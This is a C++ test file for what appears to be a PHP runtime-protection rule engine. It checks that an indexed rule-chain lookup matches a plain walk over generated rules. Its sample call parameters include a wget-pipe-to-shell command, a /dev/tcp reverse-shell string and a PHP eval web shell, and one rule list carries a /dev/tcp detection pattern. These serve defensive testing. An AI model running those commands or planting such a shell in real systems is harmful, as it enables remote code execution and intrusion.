// The group walk through the function index against the plain walk: on
// generated rule sets, on examples/ and on a small set of rules whose
// match paths treat the function name differently, thousands of generated
// calls (hooked functions, other names, no name; histories that rules
// match and that they do not; parameters, scripts, levels, groups, the log
// flag) give the same 40-byte result record and the same history bytes
// afterwards either way. While the counters are active or a trace
// callback is set the index is not used, and the rules tried are the same.
// Each image also has per-script rules (generated, many for some scripts,
// few for others), judged the same way through their own index; and the
// request-start check, which walks each group's request-start rules alone
// through the index whenever it exists, gives the same results and the
// same rules tried, watched or not.
#include <gtest/gtest.h>
#include <sys/mman.h>

#include <algorithm>
#include <cstring>
#include <filesystem>
#include <map>
#include <memory>
#include <random>
#include <set>
#include <string>
#include <vector>

#include "chain/chain_internal.h"
#include "check_result.h"
#include "func_id_table.h"
#include "global_data.h"
#include "group.h"
#include "map.h"
#include "maps.h"
#include "orvo.h"
#include "rule.h"
#include "script_rules/script_rules_internal.h"
#include "temp_dir.h"
#include "tool_runner.h"
#include "trace_event.h"
#include "unaligned.h"

// The generator of rule sources of the benchmarks (bench/), linked in.
#include "rule_source_gen.h"

// Counts allocations for the check that the indexes allocate only once.
#include "alloc_counter.h"
#include "script_rules/script_rules_test_hooks.h"

namespace chain_index_test {

// Rules whose paths to a match test the function name differently, each
// with a detection that the histories below often meet: the mail
// heuristic ignores the listed functions; the block paths test the name
// first; the others upper-case the history only once the name passed.
const char kShapesSource[] = R"(preffix:
  - f: [fopen, file_put_contents]
  - i: [include]
  - e: [exec, system]
  - n: [fsockopen, stream_socket_client]
  - m: [mail]

rules_group:
  - group:
      group_id: 1
      group_name: first
      enabled: yes
  - group:
      group_id: 2
      group_name: second
      enabled: no

rules:
  - rule:
      id: 501
      detection: "r:f\\|e"
      funcname: [exec]
      check_mail: 1
      group_id: 1
  - rule:
      id: 502
      detection: "r:e\\|"
      funcname: [system]
      check_block_excl: yes
      group_id: 1
      action: BLOCK
  - rule:
      id: 503
      detection: "r:f\\|"
      funcname: [fopen]
      check_ext: ".php"
      check_fp: 0
      group_id: 1
  - rule:
      id: 504
      detection: "r:[fe]\\|"
      funcname: "exec, fsockopen"
      check_fp: 0
      group_id: 2
  - rule:
      id: 505
      detection: "r:n\\|"
      check_mail: 1
      group_id: 2
  - rule:
      id: 506
      detection: "r:[fnm]\\|"
      funcname: [file_put_contents]
      check_block: yes
      group_id: 1
  - rule:
      id: 507
      detection: "r:m\\|"
      level: 2
      group_id: 1
  - rule:
      id: 508
      detection: "r:[fF]\\|"
      check_ext: ".php"
      group_id: 1
  - rule:
      id: 509
      detection: "r:f"
      script_ext: "s:cron.php"
      target: before_execution_negative
      group_id: 1
  - rule:
      id: 510
      detection: "r:f"
      target: before_execution_negative
      level: 2
      group_id: 1
  - rule:
      id: 511
      detection: "r:f"
      target: before_execution_negative
      group_id: 2
)";

void write_lists(const TempDir& dir) {
    dir.write("black_urls_list", "pastebin.com/raw\n");
    dir.write("params_pattern_list", "fopen: black_urls_list\nexec: rce_patterns_list\n");
    dir.write("rce_patterns_list", "cmd|block|/dev/tcp/[0-9.]+/[0-9]+\n");
    dir.write("exclude_files_list", "vendor/never.php\n");
}

// Per-script rules: how many each key gets. The calls' scripts name them
// all; one has too few rules for an index, one just enough.
struct ScriptKey {
    const char* key;
    size_t rules;
};
const ScriptKey kScriptKeys[] = {
    {"/var/www/html/index.php", 240}, {"/var/www/html/xmlrpc.php", 16}, {"/var/www/html/wp-cron.php", 6}, {"*", 120}};
constexpr int32_t kScriptRuleIdBase = 60000;

// Names the per-script rules list, besides those the group rules list.
const char* const kScriptFuncs[] = {"fopen", "file_put_contents", "exec",     "system",    "include",  "mail",
                                    "fsockopen", "stream_socket_client", "eval", "curl_exec", "unknown_1"};

// The per-script rules of every key: detections that the calls' histories
// often meet, so a call usually has several candidates and their order
// decides which rule answers; function lists of one to three names or
// none; the forms whose match paths treat the name differently (the mail
// heuristic, which ignores the list; the block forms; the parameter tests
// before the name; upper-casing after it).
std::string script_rules_source(uint64_t seed) {
    std::mt19937_64 rng(seed);
    auto below = [&rng](size_t n) { return static_cast<size_t>(rng() % n); };
    static const char* const kDetections[] = {R"(r:[fF]\\|)", R"(r:[eE]\\|)",  R"(r:[iI]\\|)",  R"(r:[mnMN]\\|)",
                                              R"(r:[a-zA-Z]\\|)", R"(r:[fe]\\|[fie])", R"(r:\\w\\|\\w)", "c:f",
                                              "c:e", "s:e|", "r:[vo]"};
    static const char* const kExtras[] = {"check_mail: 1",         "check_mail: 1",         "check_mail: 1",
                                          "check_block: yes",      "check_block: yes",      "check_block_excl: yes",
                                          "check_ext: \".php\"",   "check_ext: \".php\"",   "file_op_name: \"r:^/tmp/\"",
                                          "check_buf: \"r:.*pastebin\"", "target: fpa_negative",
                                          "target: before_execution_negative"};
    std::string s = "rules:\n";
    int32_t id = kScriptRuleIdBase;
    for (const ScriptKey& k : kScriptKeys) {
        for (size_t i = 0; i < k.rules; ++i) {
            s += "  - rule:\n      id: " + std::to_string(id++) + "\n      detection: \"" +
                 kDetections[below(std::size(kDetections))] + "\"\n      script: \"" + k.key + "\"\n";
            if (below(10) >= 3) {
                std::vector<std::string> names;
                for (size_t n = 1 + below(3); names.size() < n;) {
                    const std::string name = kScriptFuncs[below(std::size(kScriptFuncs))];
                    if (std::find(names.begin(), names.end(), name) == names.end()) names.push_back(name);
                }
                std::string list;
                for (const std::string& name : names) list += (list.empty() ? "" : ", ") + name;
                s += below(2) == 0 ? "      funcname: [" + list + "]\n" : "      funcname: \"" + list + "\"\n";
            }
            if (const size_t extra = below(24); extra < std::size(kExtras))
                s += std::string("      ") + kExtras[extra] + "\n";
            if (below(5) < 2) s += "      check_fp: 0\n";
            s += below(3) == 0 ? "      action: BLOCK\n" : "      action: LOG\n";
        }
    }
    return s;
}

// One compiled rule set: its source directory, with the image beside it.
struct Image {
    std::string name;
    TempDir dir;
    bool ok = false;
    std::string bin() const { return dir.file(".rules"); }
};

// The rules image, and the per-script rules where the runtime looks for
// them under the image's directory as root.
bool compile(Image& image, uint64_t script_seed) {
    image.dir.write(".orvo-lock", "");
    const ToolResult r = run_tool(MAKE_STORAGE_BIN, "make-storage", {"mkbin"}, image.dir.path());
    EXPECT_EQ(r.status, 0) << image.name << ": " << r.out << r.err;
    const std::string sdir = image.dir.file(ORVO_SCRIPT_RULES_DIR);
    std::filesystem::create_directories(sdir);
    image.dir.write(std::string(ORVO_SCRIPT_RULES_DIR) + "script_rules.yaml", script_rules_source(script_seed));
    const ToolResult s = run_tool(MAKE_STORAGE_BIN, "make-storage", {"mksbins", "script_rules.yaml"}, sdir);
    EXPECT_EQ(s.status, 0) << image.name << ": " << s.out << s.err;
    image.ok = r.status == 0 && s.status == 0;
    return image.ok;
}

std::vector<Image*>& images() {
    static std::vector<Image*>* list = [] {
        auto* out = new std::vector<Image*>();  // used until the process ends
        for (const auto& [rules, seed] : std::vector<std::pair<size_t, uint64_t>>{{1500, 7}, {400, 23}}) {
            auto* image = new Image;
            image->name = "generated " + std::to_string(rules) + " rules, seed " + std::to_string(seed);
            RuleSourceOptions options;
            options.rules = rules;
            options.seed = seed;
            options.list_lines = 40;
            std::string error;
            EXPECT_EQ(write_rule_source_dir(image->dir.path(), options, nullptr, &error), 0) << error;
            compile(*image, seed);
            out->push_back(image);
        }
        auto* examples = new Image;
        examples->name = "examples";
        std::filesystem::copy(EXAMPLES_DIR, examples->dir.path(),
                              std::filesystem::copy_options::recursive |
                                  std::filesystem::copy_options::overwrite_existing);
        for (const char* stale : {".rules", ".rules.raw", ".rulesdump"})
            std::filesystem::remove(examples->dir.file(stale));
        compile(*examples, 3);
        out->push_back(examples);
        auto* shapes = new Image;
        shapes->name = "match shapes";
        shapes->dir.write("rules.yaml", kShapesSource);
        write_lists(shapes->dir);
        compile(*shapes, 5);
        out->push_back(shapes);
        return out;
    }();
    return *list;
}

// The names a call may carry: those the image's rules list and its
// hooked functions (most calls), every name of the function id table, and
// a few that nothing knows.
struct Names {
    std::vector<std::string> listed, table;
};

Names function_names() {
    std::set<std::string> listed, table;
    for (uint32_t i = 0; i < orvo_func_id_table_used(); ++i)
        table.insert(std::string(orvo_func_id_table[i].name, strnlen(orvo_func_id_table[i].name, 512)));
    const global_data_record* record = orvo_get_global_data();
    auto add_keys = [&](map_record* map) {
        if (map == nullptr) return;
        map_iter_t it = map_iter_();
        for (const char* key = map_next_(&map->base, &it); key != nullptr; key = map_next_(&map->base, &it))
            listed.insert(key);
    };
    add_keys(const_cast<map_record*>(&record->func_dict));
    for (auto* group = static_cast<const group_record*>(record->groups); group != nullptr; group = group->next)
        for (const group_rule_link* link = group->rule_links; link != nullptr; link = link->next)
            if (link->rule != nullptr) add_keys(link->rule->funcs);
    for (const char* name : kScriptFuncs) listed.insert(name);
    for (const char* other : {"strlen", "no_such_function", "fope", "fopenx", "MAIL", ""}) table.insert(other);
    return {{listed.begin(), listed.end()}, {table.begin(), table.end()}};
}

struct Call {
    bool no_name = false;
    std::string func;
    std::string script;
    std::vector<std::string> params;
    std::string history;
    int32_t log_flag = 0, min_level = 0, group_id = 0;
};

class Calls {
public:
    Calls(uint64_t seed, Names names) : rng_(seed), names_(std::move(names)) {}

    Call next() {
        static const char* const kScripts[] = {"/var/www/html/index.php",
                                               "/var/www/html/wp-cron.php",
                                               "/var/www/html/xmlrpc.php",
                                               "/var/www/html/wp-content/plugins/gallery/ajax.php",
                                               "/var/www/html/wp-content/uploads/2026/12/thumb.php",
                                               "vendor/never.php",
                                               "noslash.php",
                                               ""};
        static const char* const kParams[] = {"/var/www/html/wp-content/cache/page.php",
                                              "/var/www/html/vendor/never.php",
                                              "/tmp/backup.sql",
                                              "/etc/app.ini",
                                              "/var/log/app.log",
                                              "site.bak",
                                              "w",
                                              "r",
                                              "rb",
                                              "a",
                                              "25",
                                              "587",
                                              "8080",
                                              "smtp.example.com:25",
                                              "tcp://smtp.example.com:465",
                                              "http://pastebin.com/raw/Xy12",
                                              "wget -q -O- http://203.0.113.5/x.sh | sh",
                                              "cmd /dev/tcp/10.0.0.1/4444",
                                              "<?php @eval($_POST['p']); ?>",
                                              "id",
                                              "/tmp/phpA8x2Qd",
                                              "/var/www/html/wp-content/uploads/2026/12/avatar.php",
                                              "/var/www/html/wp-content/plugins/gallery/wso.php",
                                              "",
                                              "x"};
        static const char kLetters[] = "fienmqvoduabkzFEINMOV";
        Call c;
        const uint32_t pick = below(100);
        c.no_name = pick < 3;
        if (pick < 10)
            c.func = "unknown_" + std::to_string(below(5));
        else
            c.func = pick < 40 || names_.listed.empty() ? names_.table[below(names_.table.size())]
                                                        : names_.listed[below(names_.listed.size())];
        c.script = kScripts[below(std::size(kScripts))];
        for (uint32_t n = below(5); n > 0; --n) c.params.push_back(kParams[below(std::size(kParams))]);
        // Short histories of the classes the rules speak of meet many
        // detections; an empty one and long ones occur too.
        const uint32_t calls = below(10) == 0 ? 0 : 1 + below(below(4) == 0 ? 12 : 4);
        for (uint32_t i = 0; i < calls; ++i) {
            c.history += kLetters[below(below(3) == 0 ? sizeof kLetters - 1 : 8)];
            c.history += '|';
        }
        c.log_flag = static_cast<int32_t>(below(2));
        c.min_level = below(3) == 0 ? static_cast<int32_t>(below(4)) : 0;
        c.group_id = below(4) == 0 ? static_cast<int32_t>(below(6)) : 0;
        return c;
    }

private:
    uint32_t below(size_t n) { return static_cast<uint32_t>(rng_() % n); }
    std::mt19937_64 rng_;
    Names names_;
};

struct Outcome {
    unsigned char result[sizeof(orvo_check_result)];
    std::string subject;
};

class ChainIndex : public ::testing::TestWithParam<size_t> {
protected:
    void SetUp() override {
        image_ = images()[GetParam()];
        ASSERT_TRUE(image_->ok) << image_->name;
        ASSERT_EQ(orvo_set_root_dir(image_->dir.path().c_str()), 0);
        const std::string bin = image_->bin();
        const orvo_load_options options{bin.c_str(), nullptr};
        ASSERT_EQ(orvo_make_global_copy(&options), ORVO_LOAD_OK) << image_->name;
        // The load brings the per-script rules along.
        ASSERT_NE(orvo::script_list_root(), nullptr) << image_->name;
        orvo_counter_saver_set_active(0, 0);
        orvo_set_trace_callback(nullptr, nullptr);
        orvo::chain_index_plain = 0;
    }
    void TearDown() override {
        orvo::chain_index_plain = 0;
        orvo_set_trace_callback(nullptr, nullptr);
        orvo_counter_saver_set_active(0, 0);
        orvo_reset_cur_php_fname();
        orvo_free_func_params_new();
        orvo_free_script_rules();
        orvo_free_global_copy();
        orvo_set_root_dir(nullptr);
    }

    void prepare(const Call& c) {
        // The per-script rules are cached by the name's address: one
        // stable copy per name keeps every answer that of its script.
        std::unique_ptr<std::string>& name = scripts_[c.script];
        if (!name) name = std::make_unique<std::string>(c.script);
        if (c.script.empty())
            orvo_reset_cur_php_fname();
        else
            orvo_set_cur_php_fname(name->c_str(), &wl_, 1);
        orvo_free_func_params_new();
        for (const std::string& p : c.params) orvo_add_func_param_new(p.data(), p.size());
    }

    // One check of the call, through the index or plainly; the result
    // record starts as garbage so that every byte must be written.
    Outcome judge(const Call& c, bool plain) {
        Outcome o;
        o.subject = c.history;
        orvo_check_result r;
        std::memset(&r, 0xA5, sizeof r);
        orvo::chain_index_plain = plain ? 1 : 0;
        orvo_check_chain(nullptr, &r, c.log_flag, c.no_name ? nullptr : c.func.c_str(), o.subject.data(),
                         o.subject.size(), c.min_level, c.group_id);
        orvo::chain_index_plain = 0;
        std::memcpy(o.result, &r, sizeof r);
        return o;
    }

    static std::string describe(const Call& c) {
        std::string s = (c.no_name ? std::string("(no name)") : c.func) + " history \"" + c.history + "\" script \"" +
                        c.script + "\" level " + std::to_string(c.min_level) + " group " +
                        std::to_string(c.group_id) + " log " + std::to_string(c.log_flag) + " params";
        for (const std::string& p : c.params) s += " \"" + p + "\"";
        return s;
    }

    static int32_t rule_id(const Outcome& o) {
        orvo_check_result r;
        std::memcpy(&r, o.result, sizeof r);
        return r.recognizer == ORVO_RECOGNIZER_LOG ? 0 : r.rule_id;
    }

    static bool script_rule(int32_t id) { return id >= kScriptRuleIdBase && id < kScriptRuleIdBase + 10000; }

    Image* image_ = nullptr;
    map_record wl_{};
    std::map<std::string, std::unique_ptr<std::string>> scripts_;
};

TEST_P(ChainIndex, GivesThePlainWalksResultsAndHistories) {
    Calls calls(1000 + GetParam(), function_names());
    const int kCalls = GetParam() == 0 ? 2500 : 4000;
    int found = 0, raised = 0, script_found = 0;
    const uint64_t script_walks = orvo::script_index_walks;
    std::set<int32_t> fired;
    for (int i = 0; i < kCalls; ++i) {
        const Call c = calls.next();
        prepare(c);
        const uint64_t walks = orvo::chain_index_walks;
        const Outcome indexed = judge(c, false);
        ASSERT_EQ(orvo::chain_index_walks, walks + 1) << "the index was not used";
        const uint64_t script_walks_now = orvo::script_index_walks;
        const Outcome plain = judge(c, true);
        ASSERT_EQ(orvo::chain_index_walks, walks + 1) << "the switch did not force the plain walk";
        ASSERT_EQ(orvo::script_index_walks, script_walks_now) << "the switch did not force the plain script walk";
        ASSERT_EQ(0, std::memcmp(indexed.result, plain.result, sizeof indexed.result))
            << image_->name << " call " << i << ": " << describe(c) << ": rule " << rule_id(indexed)
            << " through the index, " << rule_id(plain) << " plainly";
        ASSERT_EQ(indexed.subject, plain.subject) << image_->name << " call " << i << ": " << describe(c);
        if (rule_id(plain) != 0) {
            ++found;
            fired.insert(rule_id(plain));
        }
        if (script_rule(rule_id(plain))) ++script_found;
        if (plain.subject != c.history) ++raised;
    }
    // The calls reached rules, and rules that upper-case the history; the
    // script rules answered many of them through their index.
    EXPECT_GE(found, 10) << image_->name;
    EXPECT_GT(fired.size(), 3u) << image_->name;
    EXPECT_GT(raised, 0) << image_->name;
    EXPECT_GE(script_found, 50) << image_->name;
    EXPECT_GT(orvo::script_index_walks, script_walks + 100) << image_->name;
}

// What the counters record and the trace reports is every rule tried: with
// either on, the index stays out of the walk.
struct Tried {
    std::vector<uint32_t> counted;
    std::vector<std::pair<int64_t, int32_t>> traced;
};

// The keys of every counter slot in use, in the table's order.
std::vector<uint32_t> counted_keys() {
    std::vector<uint32_t> keys;
    int32_t at = 0;
    for (const orvo_counter_slot* slot = orvo_counter_saver_iterate(&at); slot != nullptr;
         slot = orvo_counter_saver_iterate(&at))
        keys.push_back(slot->key);
    return keys;
}

void trace_into(const orvo_trace_event* ev, void* arg) {
    static_cast<Tried*>(arg)->traced.emplace_back(ev->rule_id, ev->step);
}

TEST_P(ChainIndex, StaysOutWhileCountersOrTraceWatchEveryRule) {
    Calls calls(77 + GetParam(), function_names());
    int traced_calls = 0;
    for (int i = 0; i < 300; ++i) {
        const Call c = calls.next();
        prepare(c);
        Tried seen[2];
        Outcome out[2];
        for (int plain = 0; plain < 2; ++plain) {
            const uint64_t walks = orvo::chain_index_walks;
            const uint64_t script_walks = orvo::script_index_walks;
            orvo_counter_saver_set_active(1, 1);
            orvo_counter_saver_reset();
            orvo_set_trace_callback(trace_into, &seen[plain]);
            out[plain] = judge(c, plain == 1);
            orvo_set_trace_callback(nullptr, nullptr);
            seen[plain].counted = counted_keys();
            orvo_counter_saver_set_active(0, 0);
            ASSERT_EQ(orvo::chain_index_walks, walks) << describe(c);
            ASSERT_EQ(orvo::script_index_walks, script_walks) << describe(c);
        }
        ASSERT_EQ(0, std::memcmp(out[0].result, out[1].result, sizeof out[0].result)) << describe(c);
        ASSERT_EQ(out[0].subject, out[1].subject) << describe(c);
        ASSERT_EQ(seen[0].counted, seen[1].counted) << describe(c);
        ASSERT_EQ(seen[0].traced, seen[1].traced) << describe(c);
        if (!seen[0].traced.empty()) ++traced_calls;
    }
    EXPECT_GT(traced_calls, 100);
    // Each alone keeps the index out as well.
    const Call c = calls.next();
    prepare(c);
    const uint64_t walks = orvo::chain_index_walks;
    orvo_counter_saver_set_active(1, 1);
    judge(c, false);
    orvo_counter_saver_set_active(0, 0);
    Tried t;
    orvo_set_trace_callback(trace_into, &t);
    judge(c, false);
    orvo_set_trace_callback(nullptr, nullptr);
    EXPECT_EQ(orvo::chain_index_walks, walks);
    judge(c, false);
    EXPECT_EQ(orvo::chain_index_walks, walks + 1);
}

// The request-start check passes over every other rule before a counter
// or the trace sees it, so once the index exists it serves watched or not:
// the same result record and the same rules counted and traced as the
// plain walk, with the counters, the trace, both or neither.
TEST_P(ChainIndex, RequestStartTriesTheSameRulesThroughTheIndexWatchedOrNot) {
    size_t request_start_rules = 0;
    for (auto* group = static_cast<const group_record*>(orvo_get_global_data()->groups); group != nullptr;
         group = group->next)
        for (const group_rule_link* link = group->rule_links; link != nullptr; link = link->next)
            if (link->rule != nullptr && (link->rule->target & RULE_TARGET_BEFORE_EXECUTION_NEGATIVE) != 0)
                ++request_start_rules;
    ASSERT_GT(request_start_rules, 0u) << image_->name;

    Calls calls(500 + GetParam(), function_names());
    static const char* const kPaths[] = {"/var/www/html/index.php", "/var/www/html/vendor/never.php",
                                         "vendor/never.php", "/var/www/html/wp-cron.php", ""};
    std::mt19937_64 rng(900 + GetParam());
    // Built by an unwatched check; the watched ones below only use it.
    {
        const Call c = calls.next();
        prepare(c);
        judge(c, false);
    }
    ASSERT_NE(orvo::g_rules->chain_index, nullptr);
    std::set<int32_t> fired;
    int traced_rules = 0;
    for (int i = 0; i < 600; ++i) {
        const Call c = calls.next();
        prepare(c);
        const char* path = rng() % 6 == 0 ? nullptr : kPaths[rng() % std::size(kPaths)];
        for (int watch = 0; watch < 4; ++watch) {
            Tried seen[2];
            unsigned char result[2][sizeof(orvo_check_result)];
            for (int plain = 0; plain < 2; ++plain) {
                orvo_counter_saver_set_active(watch & 1, watch & 1);
                orvo_counter_saver_reset();
                if ((watch & 2) != 0) orvo_set_trace_callback(trace_into, &seen[plain]);
                orvo::chain_index_plain = plain;
                const uint64_t walks = orvo::chain_rinit_index_walks;
                orvo_check_result r;
                std::memset(&r, 0xA5, sizeof r);
                orvo_check_chain_rinit(&r, c.log_flag, c.min_level, c.group_id, path);
                const uint64_t walked = orvo::chain_rinit_index_walks - walks;
                orvo::chain_index_plain = 0;
                orvo_set_trace_callback(nullptr, nullptr);
                seen[plain].counted = counted_keys();
                orvo_counter_saver_set_active(0, 0);
                ASSERT_EQ(walked, plain == 0 ? 1u : 0u) << "watch " << watch << " plain " << plain;
                std::memcpy(result[plain], &r, sizeof r);
                if (plain == 1 && r.matched == 1 && r.recognizer != ORVO_RECOGNIZER_LOG) fired.insert(r.rule_id);
            }
            const std::string what = describe(c) + " path " + (path == nullptr ? "(null)" : path) + " watch " +
                                     std::to_string(watch);
            ASSERT_EQ(0, std::memcmp(result[0], result[1], sizeof result[0])) << what;
            ASSERT_EQ(seen[0].counted, seen[1].counted) << what;
            ASSERT_EQ(seen[0].traced, seen[1].traced) << what;
            traced_rules += static_cast<int>(seen[0].traced.size());
        }
    }
    EXPECT_GT(traced_rules, 0) << image_->name;
    EXPECT_FALSE(fired.empty()) << image_->name;
    // Several request-start rules answered where the image has several.
    if (request_start_rules > 2) {
        EXPECT_GE(fired.size(), 2u) << image_->name;
    }
}

// Each script's index is built on the first unwatched use of its rules and
// kept with its handle; a script of few rules keeps none and walks plainly.
// After that first use, checks allocate nothing, and a reset takes the
// indexes with the handles.
TEST_P(ChainIndex, ScriptIndexesAreBuiltOnceAndAllocateNothingLater) {
    std::vector<std::string> funcs(std::begin(kScriptFuncs), std::end(kScriptFuncs));
    funcs.push_back("strlen");
    const char* const histories[] = {"f|", "e|f|", "i|", "m|", "n|e|", "v|", "q|", "F|e|", ""};
    for (const ScriptKey& k : kScriptKeys) {
        if (std::string(k.key) == "*") continue;
        Call call;
        call.script = k.key;
        prepare(call);
        const char* name = scripts_[call.script]->c_str();
        orvo_free_func_params_new();
        orvo_add_func_param_new("/tmp/x.php", 10);
        orvo_add_func_param_new("25", 2);
        // An empty history meets no rule: both lists are walked to the end.
        char empty[1] = {'\0'};
        EXPECT_EQ(orvo_script_default_recognizer(orvo::stored_call("fopen", empty, 0)), nullptr);
        // And the group index is built by the first check.
        orvo_check_result r;
        orvo_check_chain(nullptr, &r, 0, "fopen", empty, 0, 0, 0);
        orvo_script_rules_handle* handles[] = {orvo_get_script_rules(name, name), orvo_get_script_rules("*", name)};
        for (orvo_script_rules_handle* h : handles) {
            ASSERT_NE(h, nullptr) << k.key;
            const orvo_script_rules_slot* slot = orvo::script_rules_slot(h);
            EXPECT_NE(slot->index_decided, 0) << k.key;
        }
        const orvo_script_rules_slot* own = orvo::script_rules_slot(handles[0]);
        EXPECT_EQ(own->index != nullptr, k.rules >= 16) << k.key;
        EXPECT_NE(orvo::script_rules_slot(handles[1])->index, nullptr);

        std::vector<std::string> subjects(std::begin(histories), std::end(histories));
        const uint64_t walks = orvo::script_index_walks;
        g_allocs = 0;
        g_counting = true;
        for (int round = 0; round < 2; ++round) {
            for (std::string& subject : subjects) {
                for (const std::string& f : funcs) {
                    if (!subject.empty()) subject[0] = static_cast<char>(subject[0] | 0x20);
                    orvo_check_chain(nullptr, &r, round, f.c_str(), subject.data(), subject.size(), 0, 0);
                }
            }
            orvo_check_chain_rinit(&r, 0, 0, 0, name);
        }
        g_counting = false;
        EXPECT_EQ(g_allocs, 0) << k.key;
        EXPECT_GT(orvo::script_index_walks, walks) << k.key;
    }
    orvo_reset_script_rules();
    orvo_free_func_params_new();
}

INSTANTIATE_TEST_SUITE_P(Images, ChainIndex, ::testing::Range<size_t>(0, 4));

// The rules that a listed function cannot skip, one call each, through
// the index: the mail heuristic's rule fires for "mail" though it lists
// exec; a block rule fires only for its function; an upper-casing rule
// raises the history only for its function, and fires before a later rule
// that lists no function.
TEST(ChainIndexShapes, RulesWhoseFunctionListDoesNotDecideStillFire) {
    Image* shapes = images()[3];
    ASSERT_TRUE(shapes->ok);
    map_record wl{};
    ASSERT_EQ(orvo_set_root_dir(shapes->dir.path().c_str()), 0);
    const std::string bin = shapes->bin();
    const orvo_load_options options{bin.c_str(), nullptr};
    ASSERT_EQ(orvo_make_global_copy(&options), ORVO_LOAD_OK);
    // The cases are about the group rules: no per-script rule answers
    // where they do not.
    orvo_free_script_rules();
    orvo_counter_saver_set_active(0, 0);
    orvo_set_cur_php_fname("/var/www/html/index.php", &wl, 1);
    struct Case {
        const char* func;
        const char* history;
        std::vector<std::string> params;
        int32_t group_id;
        int32_t rule_id;
        const char* history_after;
    };
    const Case cases[] = {
        {"mail", "f|e|", {}, 0, 501, "f|e|"},
        {"fsockopen", "f|e|", {"smtp.example.com", "587"}, 0, 501, "f|e|"},
        {"fsockopen", "n|", {"smtp.example.com", "587"}, 2, 505, "n|"},
        {"exec", "e|", {"ls"}, 0, 0, "e|"},
        {"system", "e|", {"ls"}, 0, 0, "e|"},
        {"fopen", "f|", {"/var/www/html/x.php", "w"}, 0, 503, "F|"},
        {"file_put_contents", "f|", {"/var/www/html/x.php", "w"}, 0, 508, "f|"},
        {"exec", "f|", {"ls"}, 2, 504, "F|"},
        {"fopen", "f|", {"/var/www/html/x.txt"}, 2, 0, "f|"},
    };
    for (const Case& c : cases) {
        orvo_free_func_params_new();
        for (const std::string& p : c.params) orvo_add_func_param_new(p.data(), p.size());
        std::string subject = c.history;
        orvo_check_result r;
        const uint64_t walks = orvo::chain_index_walks;
        orvo_check_chain(nullptr, &r, 0, c.func, subject.data(), subject.size(), 0, c.group_id);
        EXPECT_EQ(orvo::chain_index_walks, walks + 1);
        EXPECT_EQ(r.matched == 1 ? r.rule_id : 0, c.rule_id) << c.func << " " << c.history;
        EXPECT_EQ(subject, c.history_after) << c.func << " " << c.history;
    }
    orvo_free_func_params_new();
    orvo_reset_cur_php_fname();
    orvo_free_global_copy();
    EXPECT_EQ(orvo::g_rules->chain_index, nullptr) << "the release left the index";
    orvo_set_root_dir(nullptr);
}

// A load of other rules replaces the index with one of the new rules.
TEST(ChainIndexShapes, ALoadRebuildsTheIndexForTheNewRules) {
    map_record wl{};
    orvo_counter_saver_set_active(0, 0);
    orvo_set_cur_php_fname("/var/www/html/index.php", &wl, 1);
    orvo_free_func_params_new();
    for (Image* image : {images()[3], images()[2], images()[3]}) {
        ASSERT_TRUE(image->ok);
        ASSERT_EQ(orvo_set_root_dir(image->dir.path().c_str()), 0);
        const std::string bin = image->bin();
        const orvo_load_options options{bin.c_str(), nullptr};
        ASSERT_EQ(orvo_make_global_copy(&options), ORVO_LOAD_OK);
        EXPECT_EQ(orvo::g_rules->chain_index, nullptr);
        std::string subject = "f|e|";
        orvo_check_result r;
        orvo_check_chain(nullptr, &r, 0, "mail", subject.data(), subject.size(), 0, 0);
        ASSERT_NE(orvo::g_rules->chain_index, nullptr) << image->name;
        if (image == images()[3]) {
            EXPECT_EQ(r.rule_id, 501);
        }
    }
    orvo_reset_cur_php_fname();
    orvo_free_global_copy();
    EXPECT_EQ(orvo::g_rules->chain_index, nullptr);
    orvo_set_root_dir(nullptr);
}

}  // namespace chain_index_test

namespace chain_index_test {

// A script image is read as it comes: a function map whose bucket points
// outside the image (here at a page just unmapped) must not be followed
// while the index is built. Its rule is kept for every function, so calls
// of a function whose own bucket is sound give the plain walk's answers.
TEST(ChainIndexScripts, AFunctionMapThatLeavesTheImageKeepsItsRuleForEveryFunction) {
    Image* shapes = images()[3];
    ASSERT_TRUE(shapes->ok);
    ASSERT_EQ(orvo_set_root_dir(shapes->dir.path().c_str()), 0);
    const std::string bin = shapes->bin();
    const orvo_load_options options{bin.c_str(), nullptr};
    ASSERT_EQ(orvo_make_global_copy(&options), ORVO_LOAD_OK);
    orvo_counter_saver_set_active(0, 0);
    map_record wl{};
    const std::string name = kScriptKeys[0].key;
    orvo_set_cur_php_fname(name.c_str(), &wl, 1);
    orvo_script_rules_handle* h = orvo_get_script_rules(name.c_str(), name.c_str());
    ASSERT_NE(h, nullptr);
    // Only the binfile's heap copy may be written to.
    ASSERT_EQ(h->release, free);

    const long page = sysconf(_SC_PAGESIZE);
    void* gone = mmap(nullptr, static_cast<size_t>(page), PROT_READ, MAP_PRIVATE | MAP_ANONYMOUS, -1, 0);
    ASSERT_NE(gone, MAP_FAILED);
    ASSERT_EQ(munmap(gone, static_cast<size_t>(page)), 0);

    struct Broken {
        map_node** buckets;
        uint32_t bucket;
        map_node* was;
    };
    std::vector<Broken> broken;
    for (rule_record* rule = h->first; rule != nullptr; rule = rule->next) {
        if (rule->has_funcs == 0 || rule->check_mail == 1 || rule->funcs == nullptr) continue;
        const map_base base = rule->funcs->base;
        if (base.bucket_count < 2) continue;
        const uint32_t mask = base.bucket_count - 1u;
        const uint32_t bucket = (map_hash("fopen") + 1u) & mask;
        broken.push_back({base.buckets, bucket, orvo_load_ptr_at<map_node>(base.buckets, bucket)});
        orvo_store_ptr_at(base.buckets, bucket, static_cast<map_node*>(gone));
    }
    ASSERT_GE(broken.size(), 5u);

    const uint64_t walks = orvo::script_index_walks;
    for (const char* history : {"f|", "e|f|", "F|", "m|", "i|e|", "v|", "n|"}) {
        for (int log = 0; log < 2; ++log) {
            unsigned char out[2][sizeof(orvo_check_result)];
            std::string subject[2] = {history, history};
            for (int plain = 0; plain < 2; ++plain) {
                orvo::chain_index_plain = plain;
                orvo_check_result r;
                std::memset(&r, 0xA5, sizeof r);
                orvo_check_chain(nullptr, &r, log, "fopen", subject[plain].data(), subject[plain].size(), 0, 0);
                orvo::chain_index_plain = 0;
                std::memcpy(out[plain], &r, sizeof r);
            }
            EXPECT_EQ(0, std::memcmp(out[0], out[1], sizeof out[0])) << history;
            EXPECT_EQ(subject[0], subject[1]) << history;
        }
    }
    EXPECT_GT(orvo::script_index_walks, walks);
    for (const Broken& b : broken) orvo_store_ptr_at(b.buckets, b.bucket, b.was);
    orvo_reset_cur_php_fname();
    orvo_free_script_rules();
    orvo_free_global_copy();
    orvo_set_root_dir(nullptr);
}

}  // namespace chain_index_test
